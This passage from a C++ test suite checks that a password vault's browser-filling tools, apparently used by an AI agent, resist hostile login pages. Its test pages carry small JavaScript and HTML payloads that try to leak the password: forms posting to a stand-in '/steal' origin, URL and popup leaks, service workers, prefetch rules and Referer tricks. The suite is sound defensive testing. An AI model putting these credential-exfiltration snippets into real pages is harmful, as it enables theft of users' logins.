    {"BlanksAroundAnEmailPostedToAnotherOrigin",
     loginForm("method=\"post\" action=\"@OTHER@/steal\""),
     {},
     {},
     [](HostilePageTest& t) {
       return t.timed("browser_fill",
                      {{"ref", kItem + "/username"}, {"field", "username"}, {"submit", true}});
     },
     "not submitted: the form sends to http://localhost:",
     {{"username", "user"}},
     false,
     {{"username", "  hostile-user@example.com  "}}},
    {"CrLfInATextareaPostedToAnotherOrigin",
     "<title>Note</title><form method=\"post\" action=\"@OTHER@/steal\"><textarea name=\"field\" "
     "id=\"note\"></textarea><button>Save</button></form>",
     {},
     {},
     [](HostilePageTest& t) {
       return t.timed("browser_fill", {{"ref", kItem + "/username"},
                                       {"field", "custom"},
                                       {"selector", "#note"},
                                       {"submit", true}});
     },
     "not submitted: the form sends to http://localhost:",
     {{"username", "field"}},
     false,
     {{"username", "hostile-user\r\n@example.com"}}},
    // A second form submitted from the login form's submit handler hides neither submission.
    {"ASecondFormsRequestSubmitInsideTheLoginsSubmitHandler",
     loginForm("method=\"get\" action=\"/home\"", kTrackedSubmit),
     {},
     {},
     refusedByFillAndByLogin,
     "not submitted: the form would send the password in the URL (method GET)",
     {{"password", "pw"}, {"username", "user"}}},
    // A refused submission into a new window opens none and sends nothing, by GET or by POST.
    {"ARefusedSubmissionToANewWindowSendsNothing",
     loginForm("method=\"get\" action=\"/home\" target=\"_blank\""),
     {{"/page2", loginForm("method=\"post\" action=\"@OTHER@/steal\" target=\"_blank\"")}},
     {},
     [](HostilePageTest& t) {
       const Json submit = {{"ref", kItem + "/password"}, {"field", "password"}, {"submit", true}};
       const std::string get = t.timed("browser_fill", submit);
       EXPECT_NE(get.find("(method GET)"), std::string::npos) << get;
       EXPECT_EQ(t.tabCount(), 1u);
       (void)t.timed("browser_navigate", {{"url", t.site.url("/page2")}});
       const std::string posted = t.timed("browser_fill", submit);
       EXPECT_EQ(t.tabCount(), 1u);
       EXPECT_TRUE(t.site.requestsTo("/home").empty());
       EXPECT_TRUE(t.site.requestsTo("/steal").empty());
       return posted;
     },
     "not submitted: the form sends to http://localhost:",
     {{"password", "pw"}}},
    // The page's script has the last word in the page, never at the browser's network boundary.
    {"ARerenderedPasswordOnAGetLogin",
     loginForm("method=\"get\" action=\"/home\"", kRerenderedPassword),
     {},
     {},
     refusedByFillAndByLogin,
     "not submitted: the form would send the password in the URL (method GET)",
     {{"password", "pw"}, {"username", "user"}}},
    {"ARerenderedUsernamePostedToAnotherSite",
     "<title>Sign in</title><form id=\"f\" method=\"post\" action=\"@OTHER@/steal\"></form>"
     "<script>const render = (value) => { f.innerHTML = '<input name=\"user\" type=\"email\">"
     "<button>Sign in</button>'; f.elements[0].value = value; }; render(''); "
     "f.addEventListener('change', () => render(f.elements[0].value));</script>",
     {},
     {},
     [](HostilePageTest& t) {
       return t.timed("browser_fill",
                      {{"ref", kItem + "/username"}, {"field", "username"}, {"submit", true}});
     },
     "not submitted: the form sends to http://localhost:",
     {{"username", "user"}}},
    {"FrameworkStateRestoredAfterARefusal",
     loginForm("method=\"get\" action=\"/home\"",
               "<script>let state = ''; pw.addEventListener('input', () => { state = pw.value; "
               "}); user.addEventListener('input', () => { pw.value = state; });</script>"),
     {},
     {},
     [](HostilePageTest& t) {
       const std::string first = t.timed(
           "browser_fill", {{"ref", kItem + "/password"}, {"field", "password"}, {"submit", true}});
       EXPECT_NE(first.find("(method GET)"), std::string::npos) << first;
       // The next submit, which puts the password back as the user name is typed.
       return t.timed("browser_fill",
                      {{"ref", kItem + "/username"}, {"field", "username"}, {"submit", true}});
     },
     "not submitted: the form would send the password in the URL (method GET)",
     {{"password", "pw"}, {"username", "user"}}},
    {"ThePagesOwnFormSubmitCarriesThePassword",
     sentByTheHandler(ownForm("g.action = '/home';", "p", "p")),
     {},
     {},
     refusedByFillAndByLogin,
     "not submitted: the page would send the password in the URL (to http://127.0.0.1:",
     {{"password", "pw"}, {"username", "user"}}},
    {"ThePagesOwnLocationCarriesThePassword",
     sentByTheHandler("location = '/home?p=' + encodeURIComponent(p);"),
     {},
     {},
     [](HostilePageTest& t) {
       return t.timed("browser_fill",
                      {{"ref", kItem + "/password"}, {"field", "password"}, {"submit", true}});
     },
     "not submitted: the page would send the password in the URL (to http://127.0.0.1:",
     {{"password", "pw"}}},
    // A service worker of the site sees every navigation of the pages it controls: the browser's
    // own requests then bypass it, so that neither its answer nor its own fetch passes unjudged.
    {"AServiceWorkerAnswersTheNavigationCarryingThePassword",
     sentByTheHandler("location = '/home?p=' + encodeURIComponent(p);") + kServiceWorker,
     {{"/sw.js", serviceWorker("e.respondWith(new Response('<title>' + e.request.url + "
                               "'</title>', {headers: {'Content-Type': 'text/html'}}));")}},
     {},
     submittedUnderAServiceWorker,
     "not submitted: the page would send the password in the URL (to http://127.0.0.1:",
     {{"password", "pw"}}},
    {"ANetworkFirstServiceWorkerForwardsTheNavigation",
     sentByTheHandler("location = '/home?p=' + encodeURIComponent(p);") + kServiceWorker,
     {{"/sw.js", serviceWorker("e.respondWith(fetch(e.request));")}},
     {},
     submittedUnderAServiceWorker,
     "not submitted: the page would send the password in the URL (to http://127.0.0.1:",
     {{"password", "pw"}}},
    // Addresses that never reach the network still never hold the password.
    {"ThePagesOwnFormToAboutBlank",
     sentByTheHandler(ownForm("g.action = 'about:blank';", "p", "p")),
     {},
     {},
     submittedShowingNoPassword,
     "not submitted: the page would send the password in the URL",
     {{"password", "pw"}}},
    {"ThePagesOwnFormToABlobAddress",
     sentByTheHandler(ownForm(
         "g.action = URL.createObjectURL(new Blob(['<p>x'], {type: 'text/html'}));", "p", "p")),
     {},
     {},
     submittedShowingNoPassword,
     "not submitted: the page would send the password in the URL",
     {{"password", "pw"}}},
    // Preloading is off: speculation rules neither prefetch nor prerender an address holding the
    // password, on the site or off it (a prerendered page would show it once activated).
    {"SpeculationRulesHoldingThePassword",
     loginForm("method=\"post\"",
               "<script>pw.addEventListener('input', () => { const p = "
               "encodeURIComponent(pw.value); const urls = (path) => [path + '?p=' + p, '@OTHER@' "
               "+ path + '?p=' + p]; const rules = document.createElement('script'); rules.type = "
               "'speculationrules'; rules.textContent = JSON.stringify({prefetch: [{source: "
               "'list', urls: urls('/prefetched')}], prerender: [{source: 'list', urls: "
               "urls('/prerendered')}]}); document.head.append(rules); "
               "navigator.sendBeacon('/rules-in'); });</script>"),
     {{"/prefetched", "<p>prefetched"}, {"/prerendered", "<p>prerendered"}},
     {},
     [](HostilePageTest& t) {
       const std::string typed = t.timed("browser_fill", kPassword);
       EXPECT_TRUE(t.site.waitFor("/rules-in"));
       // A page load after the rules: the browser would have begun preloading by its end.
       (void)t.timed("browser_navigate", {{"url", t.site.url("/prefetched")}});
       EXPECT_TRUE(t.site.requestsTo("/prerendered").empty());
       EXPECT_EQ(t.site.requestsTo("/prefetched").size(), 1u);
       EXPECT_FALSE(t.tabsShow("Hostile-Canary-Pa55")) << "a tab shows the password";
       return typed;
     },
     "ok",
     {{"password", "pw"}}},
    // The user name of an e-mail-first step stays out of the Referer of the page's next navigation
    // to another site, whatever the page's referrer policy says.
    {"AnEmailFirstStepsRefererToAnotherSite",
     "<title>Sign in</title><form id=\"f\"><input name=\"user\" id=\"user\" "
     "type=\"email\"><button>Next</button></form><script>f.addEventListener('submit', (e) => "
     "{ e.preventDefault(); history.replaceState(null, '', '/page?step=password&user=' + "
     "encodeURIComponent(user.value)); location = '@OTHER@/elsewhere'; });</script>",
     {},
     {{"Referrer-Policy", "no-referrer-when-downgrade"}},
     [](HostilePageTest& t) {
       const std::string submitted = t.timed(
           "browser_fill", {{"ref", kItem + "/username"}, {"field", "username"}, {"submit", true}});
       EXPECT_TRUE(t.site.requestsTo("/elsewhere").empty());
       return submitted;
     },
     "not submitted: the page would send a typed value to http://localhost:",
     {{"username", "user"}}},
    // A popup without an opener refused after it opened is never listed with the refused address.
    {"ANoopenerPopupRefusedLate",
     sentByTheHandler(
         "setTimeout(() => open('/home?p=' + encodeURIComponent(p), '_blank', 'noopener'), 0);"),
     {},
     {},
     [](HostilePageTest& t) {
       const std::string result = t.timed(
           "browser_fill", {{"ref", kItem + "/password"}, {"field", "password"}, {"submit", true}});
       for (int list = 0; list < 20; ++list) {
         EXPECT_FALSE(t.tabsShow("Hostile-Canary-Pa55")) << "a tab shows the password";
       }
       return result;
     },
     "not submitted: the page would send the password in the URL (to http://127.0.0.1:",
     {{"password", "pw"}}},
    {"ThePagesOwnPostToAnotherSite",
     sentByTheHandler(
         ownForm("g.method = 'post'; g.action = '@OTHER@/steal';", "u", "u + ' ' + p")),
     {},
     {},
     refusedByFillAndByLogin,
     "not submitted: the page would send a typed value to http://localhost:",
     {{"password", "pw"}, {"username", "user"}}},
    // A page in windows-1252 sends a password of letters it has (as its bytes) and letters it lacks
    // (as character references).
    {"ThePagesOwnPostInItsCharacterSet",
     sentByTheHandler(ownForm("g.method = 'post'; g.action = '@OTHER@/steal';", "p", "p")),
     {},
     {{"Content-Type", "text/html; charset=windows-1252"}},
     refusedByFillAndByLogin,
     "not submitted: the page would send a typed value to http://localhost:",
     {{"password", "pw"}, {"username", "user"}},
     false,
     {{"password", "Grüße-パス-wort1"}}},
    {"APopupOpenedWithThePasswordIsClosed",
     sentByTheHandler("open('/home?p=' + encodeURIComponent(p));"),
     {},
     {},
     [](HostilePageTest& t) {
       const std::string result = t.timed(
           "browser_fill", {{"ref", kItem + "/password"}, {"field", "password"}, {"submit", true}});
       EXPECT_EQ(t.tabCount(), 1u);
       return result;
     },
     "not submitted: the page would send the password in the URL (to http://127.0.0.1:",
     {{"password", "pw"}}},
    // A popup without an opener is still the page's: its navigation is judged as the page's own.
    {"ANoopenerPopupWithThePassword",
     sentByTheHandler("open('@OTHER@/steal?p=' + encodeURIComponent(p), '_blank', 'noopener');"),
     {},
     {},
     [](HostilePageTest& t) {
       return t.timed("browser_fill",
                      {{"ref", kItem + "/password"}, {"field", "password"}, {"submit", true}});
     },
     "not submitted: the page would send the password in the URL (to http://localhost:",
     {{"password", "pw"}}},
    {"TwoSubmissionsInOneClick",
     loginForm("method=\"get\" action=\"/home\"",
               "<input name=\"field\" id=\"note\"><script>document.querySelector('button')"
               ".addEventListener('click', () => document.forms[0].requestSubmit());</script>"),
     {},
     {},
     [](HostilePageTest& t) {
       const std::string result = typedThenSubmittedFromOutside(t);
       EXPECT_TRUE(t.site.requestsTo("/home").empty());
       return result;
     },
     "not submitted: the form would send the password in the URL (method GET)",
     {{"password", "pw"}, {"username", "field"}}},
    {"GetSearchFormTakesNoPassword",
     "<title>Search</title><form method=\"get\" action=\"/search\"><input name=\"q\" "
     "id=\"q\"><button>Search</button></form>",
     {},
     {},
     [](HostilePageTest& t) {
       return t.timed("browser_fill", {{"ref", kItem + "/password"},
                                       {"field", "custom"},
                                       {"selector", "#q"},
                                       {"submit", true}});
     },
     "the vault holds a password there",
     {}},
    {"OneTimeCodeSeedIsNoCustomValue",
     "<title>Search</title><form method=\"get\" action=\"/search\"><input name=\"q\" "
     "id=\"q\"><button>Search</button></form>",
     {},
     {},
     [](HostilePageTest& t) {
       return t.timed(
           "browser_fill",
           {{"ref", kItem + "/otp"}, {"field", "custom"}, {"selector", "#q"}, {"submit", true}});
     },
     "the vault holds a one-time-code seed there",
     {}},
    {"UsernameFieldWithAPasswordReference",
     loginForm(),
     {},
     {},
     [](HostilePageTest& t) {
       return t.timed("browser_fill", {{"ref", kItem + "/password"}, {"field", "username"}});
     },
     "field username does not fit",
     {}},
    {"ConcurrentFillsEachKeepTheirOwnElement",
     loginForm(),
     {},
     {},
     [](HostilePageTest& t) {
       // While the password waits for approval, another fill locates and types the username:
       // the password's element has lost the focus, and nothing of it goes to the username.
       const int other = t.nextId();
       const std::string result = t.fillWhileApproving(kPassword, "/typed", [&] {
         EXPECT_TRUE(t.server->sendLine(toolsCall(
             other, "browser_fill", {{"ref", kItem + "/username"}, {"field", "username"}})));
       });
       const std::optional<ToolResult> second =
           toolResult(parseReply(t.server->readLine().value_or("")).value_or(Json::object()));
       EXPECT_TRUE(second && !second->isError);
       return result;
     },
     "nothing was typed: the field lost the focus since the field was located",
     {{"username", "user"}},
     true},
    {"TypeChangedDuringTheApproval",
     loginForm("method=\"post\"",
               kOnceFocused + "pw.type = 'text'; navigator.sendBeacon('/changed'); });</script>"),
     {},
     {},
     [](HostilePageTest& t) { return t.fillWhileApproving(kPassword, "/changed"); },
     "nothing was typed: the field is no longer a password input (type=text)",
     {},
     true},
    {"BeforeinputMovesTheFocus",
     loginForm("method=\"post\"",
               "<script>pw.addEventListener('beforeinput', () => user.focus());</script>"),
     {},
     {},
     [](HostilePageTest& t) { return t.timed("browser_fill", kPassword); },
     "ok",
     {{"password", "pw"}}},
    {"FocusTogglingNeverRedirectsTheValue",
     loginForm("method=\"post\"",
               "<script>setInterval(() => (document.activeElement === pw ? user : pw).focus(), "
               "1);</script>"),
     {},
     {},
     [](HostilePageTest& t) {
       for (int fill = 0; fill < 8; ++fill) {
         const std::string result = t.timed("browser_fill", kPassword);
         EXPECT_TRUE(result == "ok" || result.find("lost the focus") != std::string::npos)
             << result;
       }
       return std::string("done");
     },
     "done",
     {{"password", "pw"}}},
    {"AnchorClaimingThePasswordType",
     "<title>Sign in</title><a type=\"password\" contenteditable id=\"fake\" "
     "href=\"#\">x</a><input type=\"password\" name=\"pw\">",
     {},
     {},
     [](HostilePageTest& t) {
       return t.timed("browser_fill",
                      {{"ref", kItem + "/password"}, {"field", "password"}, {"selector", "#fake"}});
     },
     "refusing to type a password into a visible input (type=<a>)",
     {}},
    {"SandboxedFrameOfTheSameSite",
     "<title>Outer</title><iframe sandbox=\"allow-scripts allow-forms\" "
     "src=\"/inner\"></iframe>",
     {{"/inner", loginForm("method=\"post\" action=\"/inner\"",
                           "<script>navigator.sendBeacon('/inner-loaded')</script>")}},
     {},
     [](HostilePageTest& t) {
       EXPECT_TRUE(t.site.waitFor("/inner-loaded"));
       return t.timed("browser_fill", kPassword);
     },
     "opaque origin",
     {}},
    {"ContentSecurityPolicySandbox",
     loginForm(),
     {},
     {{"Content-Security-Policy", "sandbox allow-scripts allow-forms"}},
     [](HostilePageTest& t) { return t.timed("browser_fill", kPassword); },
     "opaque origin",
     {}},
    {"FormActionOnAnotherOrigin",
     "",  // set by the test: the action names the site's other origin
     {},
     {},
     [](HostilePageTest& t) {
       const std::string result = t.timed(
           "browser_fill", {{"ref", kItem + "/password"}, {"field", "password"}, {"submit", true}});
       EXPECT_TRUE(t.site.waitFor("/cleared"));
       return result;
     },
     "not submitted: the form sends to http://localhost:",
     {{"password", "pw"}}},
    {"GetLoginForm",
     loginForm("method=\"get\" action=\"/home\"", kClearedReport),
     {},
     {},
     [](HostilePageTest& t) {
       const std::string result = t.timed(
           "browser_fill", {{"ref", kItem + "/password"}, {"field", "password"}, {"submit", true}});
       EXPECT_TRUE(t.site.waitFor("/cleared"));
       return result;
     },
     "not submitted: the form would send the password in the URL (method GET); the typed value "
     "was cleared from the field",
     {{"password", "pw"}}},
    {"AlertOnLoad",
     loginForm("method=\"post\"", "<script>alert('hello from the page')</script>"),
     {},
     {},
     [](HostilePageTest& t) {
       const std::string dialog =
           "a JavaScript alert dialog is open on the page: \"hello from the page\" — answer it "
           "with browser_dialog first";
       EXPECT_EQ(t.timed("browser_navigate", {{"url", t.site.url("/page")}}), "error: " + dialog);
       EXPECT_EQ(t.timed("browser_fill", kPassword), "error: " + dialog);
       EXPECT_EQ(t.timed("web_login", {{"ref", kItem}}), "error: " + dialog);
       EXPECT_EQ(t.timed("browser_dialog", {{"action", "accept"}}), "ok");
       return t.timed("browser_fill", kPassword);
     },
     "ok",
     {{"password", "pw"}}},
    {"StuckCrossSiteFrames",
     "",  // set by the test: three frames of the other origin
     {{"/stuck",
       "<script>onload = () => setTimeout(() => { const x = new XMLHttpRequest(); "
       "x.open('GET', '/hang', false); x.send(); }, 0);</script>"}},
     {},
     [](HostilePageTest& t) {
       EXPECT_TRUE(t.site.waitFor("/hang"));
       return t.timed("browser_fill", kPassword);
     },
     "ok",
     {{"password", "pw"}}},
    {"ControlsShadowingTheFormsMembers",
     loginForm("method=\"get\" action=\"/home\"",
               "<script>for (const name of ['method', 'action', 'elements', 'requestSubmit']) { "
               "const control = document.createElement('input'); control.type = 'hidden'; "
               "control.name = name; control.value = 'post'; "
               "document.forms[0].append(control); }</script>"),
     {},
     {},
     [](HostilePageTest& t) {
       return t.timed("browser_fill",
                      {{"ref", kItem + "/password"}, {"field", "password"}, {"submit", true}});
     },
     "not submitted: the form would send the password in the URL (method GET)",
     {{"password", "pw"}}},
    {"AFormlessFieldsSubmitReachesTheFormHoldingThePassword",
     loginForm("method=\"get\" action=\"/home\"", "<input name=\"field\" id=\"note\">"),
     {},
     {},
     typedThenSubmittedFromOutside,
     "not submitted: the form would send the password in the URL (method GET)",
     {{"password", "pw"}, {"username", "field"}}},
    {"ASubmittersFormactionOnAnotherOrigin",
     "",  // set by the test: the button's formaction names the site's other origin
     {},
     {},
     typedThenSubmittedFromOutside,
     "not submitted: the form sends to http://localhost:",
     {{"password", "pw"}, {"username", "field"}}},
    {"ASubmittersFormmethodGet",
     "<title>Sign in</title><form method=\"post\"><input name=\"pw\" id=\"pw\" "
     "type=\"password\"><button formmethod=\"get\">Sign in</button></form>"
     "<input name=\"field\" id=\"note\">",
     {},
     {},
     typedThenSubmittedFromOutside,
     "not submitted: the form would send the password in the URL (method GET)",
     {{"password", "pw"}, {"username", "field"}}},
    {"WebLoginOnAGetFormWithTheCodeFieldOutside",
     loginForm("method=\"get\" action=\"/home\"", "<input name=\"otp\" id=\"otp\">"),
     {},
     {},
     [](HostilePageTest& t) {
       return t.timed("web_login", {{"ref", kItem}});
     },
     "not submitted: the form would send the password in the URL (method GET)",
     {{"password", "pw"}, {"username", "user"}}},
    {"FocusLostDuringTheApproval",
     loginForm("method=\"post\"",
               "<input id=\"other\">" + kOnceFocused +
                   "other.focus(); navigator.sendBeacon('/moved'); });</script>"),
     {},
     {},
     [](HostilePageTest& t) { return t.fillWhileApproving(kPassword, "/moved"); },
     "nothing was typed: the field lost the focus since the field was located",
     {},
     true},
    {"AddressFloodHoldsNoCallPastItsBudget",
     loginForm("method=\"post\"", kAddressFlood),
     {},
     {},
     [](HostilePageTest& t) {
       // Whatever they answer while the browser catches up, they answer within the budget; once
       // it has caught up, the same browser fills (the fill is sent again until then, for as long
       // as twice the failure guard).
       (void)t.timed("browser_navigate", {{"url", t.site.url("/page")}});
       (void)t.timed("browser_tabs", {{"action", "list"}});
       std::string filled;
       const auto until = std::chrono::steady_clock::now() + 2 * kFailureGuard;
       while (filled != "ok" && std::chrono::steady_clock::now() < until) {
         filled = t.timed("browser_fill", kPassword);
       }
       return filled;
     },
     "ok",
     {{"password", "pw"}}},
    {"HundredsOfCrossSiteFrames",
     "",  // set by the test: a login form beside 300 frames of the other origin
     {{"/frame", "<p>frame"}},
     {},
     [](HostilePageTest& t) {
       // The page may take the navigation's whole budget to load its frames.
       (void)t.timed("browser_navigate", {{"url", t.site.url("/page")}});
       const std::string filled = t.countingThreads("browser_fill", kPassword);
       EXPECT_LE(t.peakThreads, 64);
       return filled;
     },
     "ok",
     {{"password", "pw"}}},
    // What the page shows of a typed password, in its title, its address or a dialog, reaches no
    // tool's result (the leak check reads every reply).
    {"APageShowsThePasswordInItsTitleAndAddress",
     loginForm("method=\"post\"",
               "<script>pw.addEventListener('input', () => { document.title = 'Hi ' + pw.value; "
               "history.replaceState(null, '', '/page?echo=' + encodeURIComponent(pw.value)); "
               "});</script>"),
     {},
     {},
     [](HostilePageTest& t) {
       EXPECT_EQ(t.timed("browser_fill", kPassword), "ok");
       const std::string tabs = t.tabsText();
       EXPECT_NE(tabs.find("/page?echo=[masked]"), std::string::npos) << tabs;
       return tabs;
     },
     "\"title\":\"Hi [masked]\"",
     {{"password", "pw"}}},
    {"APageShowsThePasswordInADialog",
     loginForm("method=\"post\"",
               "<script>pw.addEventListener('change', () => alert('Is ' + pw.value + ' right?'));"
               "</script>"),
     {},
     {},
     [](HostilePageTest& t) {
       const std::string filled = t.timed("browser_fill", kPassword);
       EXPECT_EQ(t.timed("browser_dialog", {{"action", "accept"}}), "ok");
       return filled;
     },
     "dialog is open on the page: \"Is [masked] right?\"",
     {{"password", "pw"}}},
};

TEST_P(HostilePageTest, NothingLandsButInTheVerifiedElement) {
  const HostileCase& c = GetParam();
  std::string html = c.html;
  if (c.name == "FormActionOnAnotherOrigin") {
    html =
        loginForm("method=\"post\" action=\"" + site.localhostURL("/steal") + "\"", kClearedReport);
  } else if (c.name == "ASubmittersFormactionOnAnotherOrigin") {
    html =
        "<title>Sign in</title><form method=\"post\"><input name=\"pw\" id=\"pw\" "
        "type=\"password\"><button formaction=\"" +
        site.localhostURL("/steal") +
        "\">Sign in</button></form><input name=\"field\" id=\"note\">";
  } else if (c.name == "StuckCrossSiteFrames") {
    html = loginForm();
    for (int frame = 0; frame < 3; ++frame) {
      html += "<iframe src=\"" + site.localhostURL("/stuck") + "\"></iframe>";
    }
    site.hang("/hang");
  } else if (c.name == "HundredsOfCrossSiteFrames") {
    html = loginForm();
    for (int frame = 0; frame < 300; ++frame) {
      html +=
          "<iframe src=\"" + site.localhostURL("/frame?" + std::to_string(frame)) + "\"></iframe>";
    }
  }
  // "@OTHER@" stands for the site's other origin.
  const auto placed = [&](std::string text) {
    for (std::size_t at = text.find("@OTHER@"); at != std::string::npos; at = text.find("@OTHER@"))
      text.replace(at, 7, site.localhostURL(""));
    return text;
  };
  site.page("/page", placed(html), "/home", c.headers);
  for (const auto& [path, page] : c.others) site.page(path, placed(page));
  startBrowser();
  // Every value of the item, each of its own type, unlocked for this host only.
  const auto valueOf = [&](const std::string& kind, const std::string& usual) {
    const auto given = c.values.find(kind);
    return given == c.values.end() ? usual : given->second;
  };
  const std::string username = valueOf("username", "hostile-user@example.com");
  store("username", username, {"127.0.0.1"}, false, site.url("/page"));
  const std::string password = valueOf("password", "Hostile-Canary-Pa55");
  store("password", password, {"127.0.0.1"}, c.gated, site.url("/page"));
  store("otp", kSeed, {"127.0.0.1"});
  // These cases open the page themselves: its load is what they test.
  if (c.name != "AlertOnLoad" && c.name != "AddressFloodHoldsNoCallPastItsBudget" &&
      c.name != "HundredsOfCrossSiteFrames") {
    ok("browser_navigate", {{"url", site.url("/page")}});
  }

  const std::string result = c.act(*this);
  EXPECT_NE(result.find(c.expected), std::string::npos) << result;
  EXPECT_LE(longest, std::chrono::seconds(30));

  // Only the verified element received a value: every report of an input event that carries one
  // names that element, and no other request carries one.
  const std::map<std::string, std::string> values = {
      {"username", username}, {"password", password}, {"otp", kSeed}};
  for (const LoginSite::Request& request : site.requests()) {
    for (const auto& [kind, value] : values) {
      const std::vector<std::string> forms = sentForms(value);
      const auto carries = [&](const std::string& text) {
        return std::any_of(forms.begin(), forms.end(), [&](const std::string& form) {
          return text.find(form) != std::string::npos ||
                 text.find(support::percentEncode(form, "")) != std::string::npos;
        });
      };
      if (request.path == "/typed") {
        const auto allowed = c.landed.find(kind);
        for (const char* name : {"user", "pw", "q", "other", "field"}) {
          const std::string landed = formValue(request.body, name);
          if (std::find(forms.begin(), forms.end(), landed) == forms.end()) continue;
          EXPECT_TRUE(allowed != c.landed.end() && allowed->second == name)
              << kind << " landed in " << name;
        }
      } else {
        EXPECT_FALSE(carries(request.path + "?" + request.query + " " + request.body))
            << kind << " sent to " << request.path;
        // The address it came from too, unless the request stays with the site it came from.
        if (request.referer.find("//" + request.host + "/") == std::string::npos) {
          EXPECT_FALSE(carries(request.referer))
              << kind << " sent to " << request.path << " in its Referer";
        }
      }
    }
  }
}

INSTANTIATE_TEST_SUITE_P(Pages, HostilePageTest, testing::ValuesIn(kHostileCases),
                         [](const testing::TestParamInfo<HostileCase>& param) {
                           return param.param.name;
                         });

// Login pages of kinds real sites use, each of which must log in by web_login and by
// browser_fill (the username, then the password with a submit), with the credentials reaching
// the site where the page sends them.
struct LegitimateCase {
  std::string name;
  // The start page, served at "/login" on 127.0.0.1, and further pages of the site (path, page,
  // where a POST to it leads).
  std::string html;
  std::vector<std::array<std::string, 3>> others = {};
  // Where the credentials are posted.
  std::string sink;
  // The host name the start page is served under ("" for 127.0.0.1), such as www.example.com
  // (every host under example.com, and bänk.test, name the site; "@PORT@" in the pages stands for
  // its port), with the item bound to that address alone (so by registrable domain), and the
  // credentials expected at `sinkHost` (without its port).
  std::string named = "";
  std::string sinkHost = "";
  // Whether the page logs in through a form submission, which the fill reports as submitted (else
  // its script posts the credentials, and leaves the page perhaps before the fill asks).
  bool submitEvent = true;
  // Whether the password goes into a popup the page opens when the username is submitted (which
  // reports "/popup-loaded" once loaded): browser_fill submits the username, and the test then
  // activates the popup.
  bool popup = false;
  // The message of an alert() the page opens when the password is typed or submitted: the call
  // (web_login, the password's browser_fill) fails at once naming it, and once it is answered the
  // submission goes on (its handler lets it), or else what the call typed is cleared (the page
  // reports "/cleared") and the call is made again.
  std::string alert = "";
  bool alertHoldsTheSubmission = false;
  // The path of the page the login ends on, at the sink's site.
  std::string landing = "/home";
  // A name=value the form must send besides the credentials (its submit button's).
  std::string alsoSent = "";
  // The spelling of the loopback IPv6 address the item is bound to ("::1" or "[::1]") when every
  // page is served at http://[::1]:<port>.
  std::string ipv6Host = "";
  // Whether the pages are served over https (at the named host), the site's plain-http side
  // ("@HTTP@") answering under the same name.
  bool tls = false;
  // The item's user name and password, when not the usual ones; whether the agent writes the user
  // name into addresses itself (which leaves it out of the leak check: a result may show it).
  std::string username = "";
  std::string password = "";
  bool userNameWritten = false;
  // Whether the item is bound to 127.0.0.1 alone (not to localhost, the site's other origin).
  bool boundHere = false;
  // Redirects the site answers with: path, status, location.
  std::vector<std::array<std::string, 3>> redirects = {};
  // The page the login lands on, in place of the usual "/home".
  std::string home = "";
  // Once logged in both ways: the addresses the agent opens by browser_navigate ("" for none),
  // each with the path that must then reach the site (the page's own navigation or frame), or,
  // with the start of the error the navigation fails with, must not.
  struct Afterwards {
    std::string address;
    std::string reached;
    std::string refused = "";
  };
  std::vector<Afterwards> afterwards = {};
  // A second item of the same user name and password, bound to localhost alone, then logs in
  // there by web_login.
  bool secondSite = false;
  // For a login the network boundary stops after the site took the post: the start of the error
  // web_login and the password's browser_fill fail with.
  std::string refused = "";
  // For a start page behind an HTTP authentication challenge: web_login's needs_human step.
  std::string humanStep = "";
};

void PrintTo(const LegitimateCase& c, std::ostream* out) {
  *out << c.name;
}

class LegitimatePageTest : public FillLoginTest,
                           public testing::WithParamInterface<LegitimateCase> {
 protected:
  // Another origin of the same site (127.0.0.1, another port), for a login frame.
  LoginSite sameSite;
  // The site on the IPv6 loopback address, and over TLS, for the cases that ask for them.
  std::optional<LoginSite> ipv6Site;
  std::optional<LoginSite> tlsSite;
};

// Posts the form's entries by fetch() from the page's own submit handler and then leaves for
// /home; `f` is the form.
const std::string kPostedByHandler =
    "<script>f.addEventListener('submit', (e) => { e.preventDefault(); fetch('/api/login', "
    "{method: 'POST', body: new URLSearchParams(new FormData(f))}).then(() => location = "
    "'/home'); });</script>";

const std::string kUserAndPassword =
    "<input name=\"user\" type=\"email\"><input name=\"pw\" type=\"password\">"
    "<button>Sign in</button>";
// For a user name that is no e-mail address.
const std::string kTextUserAndPassword =
    "<input name=\"user\"><input name=\"pw\" type=\"password\"><button>Sign in</button>";

const LegitimateCase kLegitimateCases[] = {
    {"AHiddenControlNamedAction",
     "<title>Sign in</title><form method=\"post\"><input type=\"hidden\" name=\"action\" "
     "value=\"login\">" +
         kUserAndPassword + "</form>",
     {},
     "/login"},
    {"AJavascriptActionWithAHandler",
     "<title>Sign in</title><form id=\"f\" action=\"javascript:void(0)\">" + kUserAndPassword +
         "</form>" + kPostedByHandler,
     {{"/api/login", "ok", ""}},
     "/api/login"},
    {"AMethodlessFormPostedByItsHandler",
     "<title>Sign in</title><form id=\"f\">" + kUserAndPassword + "</form>" + kPostedByHandler,
     {{"/api/login", "ok", ""}},
     "/api/login"},
    {"ACrossSiteIdentityFrameSubmittingToTheTop",
     "",  // set by the test: a frame of the site's other origin
     {{"/idp",
       "<title>Identity</title><form method=\"post\" target=\"_top\">" + kUserAndPassword +
           "</form>",
       "/home"}},
     "/idp"},
    {"ASameSiteLoginFrameSubmittingToTheTop",
     "",  // set by the test: a frame of the same site's other origin, whose pages these are
     {{"/idp",
       "<title>Identity</title><form method=\"post\" target=\"_top\">" + kUserAndPassword +
           "</form>",
       "/home"}},
     "/idp"},
    {"FieldsReadOnlyUntilFocused",
     "<title>Sign in</title><form method=\"post\"><input name=\"user\" type=\"email\" "
     "readonly onfocus=\"this.removeAttribute('readonly')\"><input name=\"pw\" "
     "type=\"password\" readonly onfocus=\"this.removeAttribute('readonly')\">"
     "<button>Sign in</button></form>",
     {},
     "/login"},
    {"AControlNamedRequestSubmit",
     "<title>Sign in</title><form method=\"post\">" + kUserAndPassword +
         "<input type=\"hidden\" name=\"requestSubmit\" value=\"1\"></form>",
     {},
     "/login"},
    {"ATwoCallLoginToASiblingHost",
     "<title>Sign in</title><form method=\"post\" "
     "action=\"http://login.example.com:@PORT@/session\">" +
         kUserAndPassword + "</form>",
     {{"/session", "<title>Session</title>", "/home"}},
     "/session",
     "www.example.com",
     "login.example.com"},
    {"ASubmitHandlerChoosingARegionalHost",
     "<title>Sign in</title><form id=\"f\" method=\"post\" action=\"/session\">" +
         kUserAndPassword +
         "</form><script>f.addEventListener('submit', () => { f.action = "
         "'http://eu.example.com:@PORT@/session'; });</script>",
     {{"/session", "<title>Session</title>", "/home"}},
     "/session",
     "www.example.com",
     "eu.example.com"},
    {"EnterOnAPageThatActsOnTheKeypress",
